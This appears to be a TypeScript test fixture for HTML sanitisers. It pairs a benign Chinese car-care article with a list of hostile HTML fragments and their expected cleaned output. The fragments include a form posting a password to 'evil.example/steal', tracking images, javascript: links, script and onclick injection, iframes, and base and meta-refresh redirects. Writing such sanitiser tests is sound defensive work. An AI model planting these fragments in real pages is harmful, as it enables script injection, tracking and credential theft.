// Articles both sanitisers are held to: the apps' renderer and the server's store.

/** Paragraphs, headings, lists, a table, our picture, an https link and an app route: kept as written. */
export const GOOD_ARTICLE =
  '<h2>冬季用车</h2><p>建议在<strong>冷胎状态</strong>下检查胎压，<em>半年</em>换一次雨刮。</p>' +
  '<ul><li>空调滤芯</li><li>脚垫</li></ul><ol><li>第一步</li></ol>' +
  '<table><tbody><tr><th>项目</th><td>周期</td></tr></tbody></table>' +
  '<p><img src="/cv/userfiles/news/news001-tip.svg" alt="要点"></p>' +
  '<p><a href="https://www.example.org/a?b=1">外部页面</a>和<a href="#/tvn/ZX2/news013">另一篇</a></p>';

/** Each hostile part, and what of it may remain. */
export const HOSTILE_PARTS: Array<[string, string, string]> = [
  [
    'a form with its fields and button',
    '<form action="https://evil.example/steal"><input name="pwd"><textarea>t</textarea><select><option>o</option></select><button>提交</button></form>',
    '',
  ],
  ['a style element', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
  ['a style attribute', '<p style="position:fixed;inset:0">正文</p>', '<p>正文</p>'],
  ['class and id attributes', '<p class="help__backdrop" id="app">正文</p>', '<p>正文</p>'],
  ['an outside picture', '<p><img src="https://evil.example/track.png" alt="x">正文</p>', '<p>正文</p>'],
  ['a protocol-relative picture', '<img src="//evil.example/track.png">', ''],
  ['a picture outside the file area', '<img src="/cv/interface?method=x">', ''],
  ['a picture climbing out of the file area', '<img src="/cv/userfiles/../interface">', ''],
  ['a picture from data:', '<img src="data:image/svg+xml,<svg/>">', ''],
  ['a srcset', '<img src="/cv/userfiles/a.svg" srcset="https://evil.example/x.png 2x">', '<img src="/cv/userfiles/a.svg">'],
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
  ['a data: link', '<a href="data:text/html,x">点我</a>', '<a>点我</a>'],
  ['a link opening a window', '<a href="https://www.example.org/" target="_blank">点我</a>', '<a href="https://www.example.org/">点我</a>'],
  ['an iframe', '<iframe src="https://evil.example/"></iframe><p>正文</p>', '<p>正文</p>'],
  ['an object and an embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">', ''],
  ['a script and an event attribute', '<script>alert(1)</script><p onclick="alert(2)">正文</p>', '<p>正文</p>'],
  ['a base and a meta refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
]; // prettier-ignore
